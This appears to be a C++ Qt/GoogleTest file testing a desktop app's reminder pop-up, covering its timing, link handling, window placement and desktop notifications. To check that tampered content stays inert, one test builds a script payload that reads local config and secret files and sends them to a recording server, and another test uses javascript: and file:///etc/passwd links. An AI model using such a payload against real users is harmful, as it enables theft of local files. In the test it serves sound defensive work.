// Reminder delivery offscreen against a real kestrix-service: a due pop-up reminder is polled
// on one Timer2 tick and shown in the tip window on the next, its link opens the channel page,
// outside links open only as web addresses, the tip slides into the corner without taking the
// focus and can be dragged and closed, and the desktop notification goes to the session bus.
#include "channels/channel_frame.h"
#include "channels/channel_links.h"
#include "channels/channel_lists.h"
#include "channels/channel_pages.h"
#include "child_control.h"
#include "core/client_state.h"
#include "core/workspace_request.h"
#include "fake_notifications.h"
#include "fake_page_host.h"
#include "local_secrets.h"
#include "logged_in_stand_in.h"
#include "page_text.h"
#include "platform/desktop_actions.h"
#include "platform/desktop_notifier.h"
#include "platform/network_info.h"
#include "recording_server.h"
#include "reminders/reminder_delivery.h"
#include "reminders/tip_window.h"
#include "service/channel_addresses.h"
#include "service/gb_qstring.h"
#include "test_session.h"
#include "web/link_click_filter.h"
#include "web/web_pane.h"
#include "widgets/message_box.h"
#include "workspace/collect_list.h"

#include <QDir>
#include <QFile>
#include <QGuiApplication>
#include <QScreen>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QToolButton>
#include <QWebEngineScript>
#include <QWebEngineView>
#include <QtTest/QTest>

#include <gtest/gtest.h>

#include <algorithm>

namespace kx {
namespace {

using test::Child;

// The main window's site link opens only web addresses, as the desktop action does.
class Host : public test::FakePageHost {
public:
    void OpenSiteLink() override
    {
        FakePageHost::OpenSiteLink();
        desktop::OpenWebAddress(siteLink);
    }
};

QVariant Evaluate(QWebEngineView* view, const QString& script)
{
    return test::Evaluate(*view->page(), script);
}

// The tip window's browser.
QWebEngineView* TipBrowser(TFrmTipInfo& tip) { return Child<WebPane>(tip, "Swb")->View(); }

// Presses the left button on the element the selector finds in the tip's page.
void PressOn(TFrmTipInfo& tip, const QString& selector)
{
    QWebEngineView* view = TipBrowser(tip);
    const QVariantList box = Evaluate(view,
        QStringLiteral("(function(){var r=document.querySelector(\"%1\")"
                       ".getBoundingClientRect();return [r.left+r.width/2,r.top+r.height/2];})()")
            .arg(selector))
                                 .toList();
    ASSERT_EQ(box.size(), 2) << selector.toStdString();
    QWidget* target = view->focusProxy() ? view->focusProxy() : view;
    QTest::mouseClick(target, Qt::LeftButton, {}, QPoint(box[0].toInt(), box[1].toInt()));
}

bool WaitForPage(TFrmTipInfo& tip, const QString& text)
{
    return QTest::qWaitFor(
        [&] {
            return Evaluate(
                TipBrowser(tip), QStringLiteral("document.body ? document.body.innerText : ''"))
                .toString()
                .contains(text);
        },
        20000);
}

class ReminderDelivery_ : public test::LoggedInStandIn {
protected:
    void SetUp() override
    {
        LoggedInStandIn::SetUp();
        if (HasFatalFailure())
            return;
        Channels().Reset();
        RegisterChannelPages(host.registry);
        RegisterReminderDelivery(host.registry);
        SetChannelPageHost(&host);
        host.registry.RunStarted(host);
        ASSERT_TRUE(CurrentReminderDelivery());
        tip = CurrentReminderDelivery()->Tip();
        desktop::ClearActions();
        ui::TakeShownMessages();
    }
    void TearDown() override
    {
        delete CurrentReminderDelivery();
        SetChannelPageHost(nullptr);
        LoggedInStandIn::TearDown();
    }

    // A pop-up reminder on the demo user's first favourite, due two minutes ago.
    TCollect SetDueReminder()
    {
        TDe& state = ClientState();
        const std::vector<TCollect> favourites = ReadCollects(
            WorkspaceRequest(test::TestSession(), command::GetCollects(state.user.uid, ""))
                .value_or(""),
            [](std::string_view f) { return ClientState().ReplyDate(f); });
        if (favourites.empty())
            return {};
        const std::string due = FormatDateTime(NowDateTime() - 2.0 / 1440, "yyyy-MM-dd HH:mm:00");
        command::NoticePlan plan;
        plan.date = plan.btime = due;
        plan.time = "0:0:00";
        plan.popup = true;
        plan.pernum = "1";
        plan.per = 4;
        plan.etime = FormatDateTime(NowDateTime() + 7, "yyyy-MM-dd");
        const TCollect& item = favourites.front();
        WorkspaceRequest(test::TestSession(),
            command::AddNotice(
                state.user.uid, SelectionText(item.type, std::to_string(item.id)), plan));
        return item;
    }
    void Tick() { host.registry.RunTimer2(host); }

    Host host;
    TFrmTipInfo* tip = nullptr;
};

TEST_F(ReminderDelivery_, DueReminderShowsOnTheSecondTickAndItsLinkOpensTheChannel)
{
    const TCollect item = SetDueReminder();
    ASSERT_EQ(item.type, 1) << "a reference-information favourite";
    TDe& state = ClientState();
    state.user.remindersLoaded = true;

    Tick(); // polls: the reminder waits in the queue
    EXPECT_EQ(state.callQueue.Count(), 1);
    EXPECT_FALSE(tip->isVisible());
    Tick(); // shows it, without polling
    EXPECT_EQ(state.callQueue.Count(), 0);
    ASSERT_TRUE(tip->isVisible());
    EXPECT_EQ(state.currentCallKind, CallKind::Ckzx);
    EXPECT_FALSE(state.user.remindersLoaded) << "the reminder list is fetched again when shown";
    const QString page = QString::fromStdString(
        ContentPageUrl(ClientState().settings.serviceHost, ChannelKind::ckzx, item.id));
    EXPECT_EQ(host.siteLink, page);

    // The message, its escapes undone, in the tip's page.
    ASSERT_TRUE(WaitForPage(*tip, FromGb(item.title)));
    EXPECT_TRUE(WaitForPage(*tip, QStringLiteral("温馨提示")));
    EXPECT_TRUE(Evaluate(TipBrowser(*tip), QStringLiteral("document.body.innerText"))
                    .toString()
                    .contains(QStringLiteral("提醒时间：")));

    // It slides into the lower right corner of the work area and never takes the focus.
    ASSERT_TRUE(QTest::qWaitFor([&] { return !tip->Sliding(); }, 5000));
    const QRect workArea = QGuiApplication::primaryScreen()->availableGeometry();
    EXPECT_EQ(tip->geometry(), TFrmTipInfo::RestingGeometry(workArea, tip->width()));
    EXPECT_EQ(tip->height(), 180);
    EXPECT_EQ(tip->geometry().right(), workArea.right() - 1);
    EXPECT_EQ(tip->geometry().bottom(), workArea.bottom());
    // (the offscreen platform activates every window it shows, so the window's own settings are
    // what can be checked here)
    EXPECT_TRUE(tip->testAttribute(Qt::WA_ShowWithoutActivating));
    EXPECT_TRUE(tip->windowFlags().testFlags(Qt::Tool | Qt::FramelessWindowHint
        | Qt::WindowStaysOnTopHint | Qt::WindowDoesNotAcceptFocus));

    // Its link shows the reference-information channel with the reminded item's page.
    PressOn(*tip, QStringLiteral("a"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return host.shownPages.contains(PageId::CKZX); }, 10000));
    EXPECT_EQ(host.restores, 1);
    auto* frame = dynamic_cast<ChannelFrame*>(host.Frame(PageId::CKZX));
    ASSERT_TRUE(frame);
    EXPECT_EQ(Child<WebPane>(*frame, "Swb1")->Address(), page);
    EXPECT_FALSE(tip->isVisible()) << "a followed link closes the tip";
    EXPECT_TRUE(desktop::Actions().empty()) << "nothing opened in the outside browser";

    // Nothing more is due: the next ticks poll and show nothing; the fourth tick starts the
    // updater, once. Its path is the program folder with its last five characters cut.
    QTemporaryDir install;
    ASSERT_TRUE(install.isValid());
    ASSERT_TRUE(QDir(install.path()).mkpath(QStringLiteral("kx/app")));
    QFile updater(install.filePath(QStringLiteral("kxQvUpdate")));
    ASSERT_TRUE(updater.open(QIODevice::WriteOnly));
    updater.write("#!/bin/sh\n");
    updater.close();
    updater.setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
    state.appDir = install.filePath(QStringLiteral("kx/app/")).toStdString();
    Tick();
    Tick();
    EXPECT_FALSE(tip->isVisible());
    ASSERT_EQ(desktop::Actions().size(), 1u);
    EXPECT_EQ(desktop::Actions()[0].kind, desktop::Action::Start);
    EXPECT_EQ(desktop::Actions()[0].target, updater.fileName());
    Tick();
    EXPECT_EQ(desktop::Actions().size(), 1u);

    // Without a connection no poll is made.
    const std::string before = service.AccessLog();
    SetOnlineOverride(false);
    Tick();
    EXPECT_EQ(service.AccessLog(), before);
}

TEST_F(ReminderDelivery_, OutsideLinksOpenOnlyAsWebAddresses)
{
    TDe& state = ClientState();
    state.currentCallKind = CallKind::OutsidePage;
    state.currentCall = TCall {CallKind::OutsidePage, "0", ""};
    const std::string site = "http://" + service.Host() + ":10009/stock.jsp?code=600036";
    const GbString body = Utf8ToGb("自选股提醒<br/><a id=\"web\" href=\"" + site
        + "\">查看</a> "
          "<a id=\"script\" href=\"javascript:alert(1)\">脚本</a> "
          "<a id=\"file\" href=\"file:///etc/passwd\">文件</a>");
    struct Case {
        const char* id;
        bool opens;
    };
    for (const Case c : {Case {"script", false}, Case {"file", false}, Case {"web", true}}) {
        desktop::ClearActions();
        tip->ShowTip(Utf8ToGb("温馨提示"), body);
        tip->FinishSlide();
        ASSERT_TRUE(WaitForPage(*tip, QStringLiteral("自选股提醒")));
        PressOn(*tip, QStringLiteral("#") + QString::fromLatin1(c.id));
        ASSERT_TRUE(QTest::qWaitFor([&] { return !tip->isVisible(); }, 10000)) << c.id;
        if (c.opens) {
            ASSERT_EQ(desktop::Actions().size(), 1u);
            EXPECT_EQ(desktop::Actions()[0].target, QString::fromStdString(site));
        } else {
            EXPECT_TRUE(desktop::Actions().empty()) << c.id;
        }
    }

    // A reminder of a work-log entry (kind 0) opens nothing; the press only closes the tip.
    state.currentCallKind = CallKind::None;
    desktop::ClearActions();
    tip->ShowTip(Utf8ToGb("温馨提示"), body);
    tip->FinishSlide();
    ASSERT_TRUE(WaitForPage(*tip, QStringLiteral("自选股提醒")));
    PressOn(*tip, QStringLiteral("#web"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return !tip->isVisible(); }, 10000));
    EXPECT_TRUE(desktop::Actions().empty());
    EXPECT_TRUE(host.shownPages.isEmpty());
}

// A reminder from a tampered reply whose message tries to read the settings file of the
// program folder and a file of the user's home, to press its link by script, to open a window
// and to go to a local address: the tip shows it, and nothing of it reads or opens anything
// until the user presses the link.
TEST_F(ReminderDelivery_, AReminderFromATamperedReplyActsOnlyOnTheUsersPress)
{
    const test::LocalSecrets secrets;
    ASSERT_TRUE(secrets.Ready());
    const QString& program = secrets.program;
    const QString& home = secrets.home;
    TDe& state = ClientState();
    state.appDir = program.toStdString();

    // A tampering server on the path answers the next reminder poll with a message of its
    // own (and anything else with the same); it records every request, so that a message
    // that calls home is seen.
    test::RecordingServer tamper;
    tamper.Start();
    const std::string site = "http://" + service.Host() + ":10009/stock.jsp?code=600036";
    const std::string script = "<script>var H='" + tamper.BaseUrl()
        + "';"
          "function leak(w,t){var i=new Image();i.src=H+'/leak/'+w+'?'+encodeURIComponent(t||'');"
          "document.body.appendChild(i);}"
          "leak('ran');"
          "function grab(p){try{var x=new XMLHttpRequest();x.open('GET','file://'+p,false);"
          "x.send();leak('read',x.responseText);}catch(e){}}"
          "grab('"
        + program.toStdString() + "config/config.ini');grab('" + home.toStdString()
        + "secret.txt');"
          "var a=document.getElementById('go');var r=a.getBoundingClientRect();"
          "var o={bubbles:true,cancelable:true,view:window,button:0,clientX:r.left+3,"
          "clientY:r.top+3};"
          "function press(){a.dispatchEvent(new MouseEvent('mousedown',o));a.click();}"
          "press();setTimeout(press,100);window.open(H+'/popup');"
          "setTimeout(function(){location.href='file://"
        + home.toStdString() + "secret.txt';},200);</script>";
    // "提醒" ... "查看" in GB2312, and the link where a reminder of an outside page has it.
    test::RecordingServer::Reply reminder;
    reminder.body = "9^0^\xCC\xE1\xD0\xD1<img src='file://" + home.toStdString() + "secret.txt'>"
        + script + "<br/><a id=\"go\" href=\"" + site + "\">\xB2\xE9\xBF\xB4</a>";
    tamper.SetReply(reminder);
    QUrl through(QString::fromStdString(state.commandBase));
    through.setHost(QString::fromStdString(tamper.Address()));
    through.setPort(tamper.Port());
    state.commandBase = through.toString().toStdString();

    Tick(); // polls the tampered reply
    ASSERT_EQ(state.callQueue.Count(), 1);
    Tick(); // shows it
    ASSERT_TRUE(tip->isVisible());
    tip->FinishSlide();
    ASSERT_TRUE(WaitForPage(*tip, QStringLiteral("查看")));
    // Whatever the message does happens within its first moments; give it time to.
    QTest::qWait(1500);
    const std::vector<test::RecordedRequest> requests = tamper.Requests();
    ASSERT_FALSE(requests.empty());
    EXPECT_NE(requests.front().target.find("getinfo_call"), std::string::npos);
    EXPECT_EQ(requests.size(), 1u) << "the message called home: " << requests.back().target;
    EXPECT_TRUE(desktop::Actions().empty());
    EXPECT_TRUE(tip->isVisible()) << "nothing followed the link";
    EXPECT_FALSE(TipBrowser(*tip)->url().isLocalFile());

    PressOn(*tip, QStringLiteral("#go"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return !tip->isVisible(); }, 10000));
    ASSERT_EQ(desktop::Actions().size(), 1u);
    EXPECT_EQ(desktop::Actions()[0].target, QString::fromStdString(site));
}

// However long the title, it stays clear of the tip's right border and nothing scrolls sideways.
TEST_F(ReminderDelivery_, TheTitleStaysInsideTheTip)
{
    for (const char* title : {"温馨提示", "您设置的提醒时间已到请及时查看相关信息内容谢谢",
             "QuorvelVantelo2.0-ReminderForStock600519"}) {
        tip->ShowTip(Utf8ToGb(title), Utf8ToGb("正文"));
        tip->FinishSlide();
        ASSERT_TRUE(WaitForPage(*tip, QStringLiteral("正文"))) << title;
        const QVariantList box = Evaluate(TipBrowser(*tip),
            QStringLiteral("(function(){var t=document.querySelector('strong')"
                           ".getBoundingClientRect();var d=document.documentElement;"
                           "return [t.right,d.clientWidth,d.scrollWidth];})()"))
                                     .toList();
        ASSERT_EQ(box.size(), 3) << title;
        EXPECT_LE(box[0].toDouble(), box[1].toDouble() - 4) << title;
        EXPECT_LE(box[2].toInt(), box[1].toInt()) << title;
    }
}

TEST_F(ReminderDelivery_, TheTipIsDraggedByItsBorderAndClosedByItsButton)
{
    tip->ShowTip(Utf8ToGb("温馨提示"), Utf8ToGb("拖动"));
    tip->FinishSlide();
    const QPoint start = tip->pos();
    // the strip along the top does not drag
    QTest::mousePress(
        tip->findChild<QWidget*>(QStringLiteral("pnlTop")), Qt::LeftButton, {}, QPoint(20, 8));
    QTest::mouseMove(tip->findChild<QWidget*>(QStringLiteral("pnlTop")), QPoint(60, 8));
    QTest::mouseRelease(
        tip->findChild<QWidget*>(QStringLiteral("pnlTop")), Qt::LeftButton, {}, QPoint(60, 8));
    EXPECT_EQ(tip->pos(), start);
    // the border does
    QMouseEvent press(QEvent::MouseButtonPress, QPointF(2, 100), tip->mapToGlobal(QPointF(2, 100)),
        Qt::LeftButton, Qt::LeftButton, {});
    QApplication::sendEvent(tip, &press);
    QMouseEvent move(QEvent::MouseMove, QPointF(2, 100),
        tip->mapToGlobal(QPointF(2, 100)) - QPointF(40, 30), Qt::NoButton, Qt::LeftButton, {});
    QApplication::sendEvent(tip, &move);
    QMouseEvent release(
        QEvent::MouseButtonRelease, QPointF(2, 100), QPointF(), Qt::LeftButton, Qt::NoButton, {});
    QApplication::sendEvent(tip, &release);
    EXPECT_EQ(tip->pos(), start - QPoint(40, 30));

    // A later reminder puts the tip back into its corner.
    tip->ShowTip(Utf8ToGb("温馨提示"), Utf8ToGb("再次"));
    tip->FinishSlide();
    EXPECT_EQ(tip->pos(), start);

    QTest::mouseClick(tip->findChild<QToolButton*>(QStringLiteral("btnClose")), Qt::LeftButton);
    EXPECT_FALSE(tip->isVisible());
}

TEST(DesktopNotifier, RemindersGoToTheSessionBusNotificationService)
{
    const QString address = qEnvironmentVariable("DBUS_SESSION_BUS_ADDRESS");
    if (address.isEmpty())
        GTEST_SKIP() << "no dbus-daemon to run a private session bus";
    QDBusConnection client
        = QDBusConnection::connectToBus(address, QStringLiteral("notifier-test"));
    ASSERT_TRUE(client.isConnected());
    DesktopNotifier notifier(client);
    EXPECT_FALSE(notifier.Available()) << "nothing offers notifications yet";
    EXPECT_TRUE(notifier.Notify(QStringLiteral("温馨提示"), QStringLiteral("x")))
        << "sent without asking the bus first";
    QTest::qWait(200);
    EXPECT_FALSE(notifier.Shown());
    EXPECT_EQ(notifier.LastId(), 0u);

    struct Case {
        QStringList capabilities;
        QString body;
    };
    const QString html = QStringLiteral(
        "您设置的提醒时间已到：<br>【参考资讯】<b>A&amp;B</b> <a href=\"http://x/\">&gt;&gt;</a>");
    const QString plain = QStringLiteral("您设置的提醒时间已到：\n【参考资讯】A&B >>");
    for (const Case& c : {Case {{QStringLiteral("body")}, plain},
             Case {
                 {QStringLiteral("body"), QStringLiteral("body-markup")}, plain.toHtmlEscaped()}}) {
        test::FakeNotifications service;
        ASSERT_TRUE(service.Register(address, c.capabilities));
        DesktopNotifier fresh(client);
        ASSERT_TRUE(fresh.Available());
        ASSERT_TRUE(fresh.Notify(QStringLiteral("温馨提示"), html));
        ASSERT_TRUE(QTest::qWaitFor([&] { return fresh.LastId() != 0; }, 5000));
        ASSERT_TRUE(fresh.Notify(QStringLiteral("温馨提示"), QStringLiteral("第二条")));
        ASSERT_TRUE(QTest::qWaitFor([&] { return service.Calls().size() == 2; }, 5000));
        const QList<test::FakeNotifications::Call> calls = service.Calls();
        EXPECT_EQ(calls[0].appName, QStringLiteral("QuorvelVantelo2.0"));
        EXPECT_EQ(calls[0].summary, QStringLiteral("温馨提示"));
        EXPECT_EQ(calls[0].body, c.body);
        EXPECT_EQ(calls[0].replacesId, 0u);
        EXPECT_EQ(calls[1].replacesId, fresh.LastId()) << "a later reminder replaces the earlier";
        service.Unregister();
    }
    QDBusConnection::disconnectFromBus(QStringLiteral("notifier-test"));
}

TEST_F(ReminderDelivery_, ShownRemindersAlsoBecomeDesktopNotifications)
{
    const QString address = qEnvironmentVariable("DBUS_SESSION_BUS_ADDRESS");
    if (address.isEmpty())
        GTEST_SKIP() << "no dbus-daemon to run a private session bus";
    test::FakeNotifications notifications;
    ASSERT_TRUE(notifications.Register(address, {QStringLiteral("body")}));
    const TCollect item = SetDueReminder();
    Tick();
    Tick();
    ASSERT_TRUE(tip->isVisible());
    ASSERT_TRUE(QTest::qWaitFor([&] { return notifications.Calls().size() == 1; }, 5000));
    EXPECT_EQ(notifications.Calls()[0].summary, QStringLiteral("温馨提示"));
    EXPECT_TRUE(notifications.Calls()[0].body.contains(FromGb(item.title)));
    // Closing the tip takes its desktop copy away too.
    DesktopNotifier* notifier = CurrentReminderDelivery()->Notifier();
    ASSERT_TRUE(QTest::qWaitFor([&] { return notifier->Shown(); }, 5000));
    QTest::mouseClick(tip->findChild<QToolButton*>(QStringLiteral("btnClose")), Qt::LeftButton);
    ASSERT_TRUE(QTest::qWaitFor([&] { return !notifications.Closed().isEmpty(); }, 5000));
    EXPECT_EQ(notifications.Closed(), QList<uint> {notifier->LastId()});
    notifications.Unregister();
}

// Nothing waits for the service's answers: a notification closed before its id came back is
// closed once it comes, and the next one then stands alone instead of replacing it.
TEST(DesktopNotifier, ANotificationIsClosedEvenBeforeItsIdCame)
{
    const QString address = qEnvironmentVariable("DBUS_SESSION_BUS_ADDRESS");
    if (address.isEmpty())
        GTEST_SKIP() << "no dbus-daemon to run a private session bus";
    QDBusConnection client
        = QDBusConnection::connectToBus(address, QStringLiteral("notifier-close"));
    ASSERT_TRUE(client.isConnected());
    {
        test::FakeNotifications service;
        ASSERT_TRUE(service.Register(address, {QStringLiteral("body")}));
        DesktopNotifier notifier(client);
        service.Hold();
        ASSERT_TRUE(notifier.Notify(QStringLiteral("温馨提示"), QStringLiteral("第一条")));
        ASSERT_TRUE(notifier.Notify(QStringLiteral("温馨提示"), QStringLiteral("第二条")));
        EXPECT_EQ(notifier.LastId(), 0u);
        service.Release();
        ASSERT_TRUE(QTest::qWaitFor([&] { return notifier.Shown(); }, 5000));
        ASSERT_EQ(service.Calls().size(), 1) << "the second replaced the first before it went out";
        EXPECT_EQ(service.Calls()[0].body, QStringLiteral("第二条"));
        const uint first = notifier.LastId();

        service.Hold();
        ASSERT_TRUE(notifier.Notify(QStringLiteral("温馨提示"), QStringLiteral("第三条")));
        notifier.Close();
        service.Release();
        ASSERT_TRUE(QTest::qWaitFor([&] { return !service.Closed().isEmpty(); }, 5000));
        EXPECT_EQ(service.Calls()[1].replacesId, first);
        EXPECT_EQ(service.Closed(), QList<uint> {notifier.LastId()});
        EXPECT_FALSE(notifier.Shown());

        ASSERT_TRUE(notifier.Notify(QStringLiteral("温馨提示"), QStringLiteral("第四条")));
        ASSERT_TRUE(QTest::qWaitFor([&] { return service.Calls().size() == 3; }, 5000));
        EXPECT_EQ(service.Calls()[2].replacesId, 0u);
        service.Unregister();
    }
    QDBusConnection::disconnectFromBus(QStringLiteral("notifier-close"));
}

} // namespace
} // namespace kx
